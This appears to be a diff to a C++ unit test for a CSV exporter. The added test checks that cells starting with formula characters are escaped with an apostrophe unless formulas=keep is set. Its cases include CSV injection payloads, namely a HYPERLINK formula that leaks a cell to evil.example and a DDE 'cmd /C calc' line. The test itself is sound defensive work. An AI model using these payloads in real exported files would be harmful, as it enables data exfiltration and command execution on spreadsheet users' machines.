@@ -7,10 +7,10 @@
 #include <limits>
 #include <string>
 
-#include "formats/csv/csv_driver.h"
-#include "formats/csv/csv_fields.h"
 #include "convert/conversion_state.h"
 #include "entry/host_conversion.h"
+#include "formats/csv/csv_driver.h"
+#include "formats/csv/csv_fields.h"
 #include "testing/doc_builder.h"
 #include "testing/fault_platform.h"
 #include "testing/files.h"
@@ -65,6 +65,35 @@ TEST_F(CsvOutput, QuotesOnlyFieldsThatNeedIt) {
             "\"\"\"\"\r\n"
             "\"line\nwith\rbreaks\"\r\n"
             "1250000\r\n");
+}
+
+TEST_F(CsvOutput, LabelsASpreadsheetWouldRunAreWrittenAsText) {
+  struct Case {
+    const char* text;
+    const char* guarded;  // by default
+    const char* kept;     // with formulas=keep
+  };
+  const Case cases[] = {
+      {"=HYPERLINK(\"http://evil.example/?\"&A3,\"Details\")",
+       "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A3,\"\"Details\"\")\"",
+       "\"=HYPERLINK(\"\"http://evil.example/?\"\"&A3,\"\"Details\"\")\""},
+      {"+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0", "+1+cmd|' /C calc'!A0"},
+      {"-2+3 apples", "'-2+3 apples", "-2+3 apples"},
+      {"--5", "'--5", "--5"},
+      {"@SUM(A1:A2)", "'@SUM(A1:A2)", "@SUM(A1:A2)"},
+      {"\t=1", "'\t=1", "\t=1"},
+      {"\r=1", "\"'\r=1\"", "\"\r=1\""},
+      // Numbers are never touched, nor a formula character later in a label.
+      {"-42", "-42", "-42"},
+      {"+5", "5", "5"},
+      {"a=b", "a=b", "a=b"},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.text);
+    const std::string document = DocBuilder().Text(c.text).Hnl().Build();
+    EXPECT_EQ(Convert(document), std::string(c.guarded) + "\r\n");
+    EXPECT_EQ(Convert(document, "c;formulas=keep"), std::string(c.kept) + "\r\n");
+  }
 }
 
 TEST_F(CsvOutput, AnEmptyDocumentIsAnEmptyFile) {
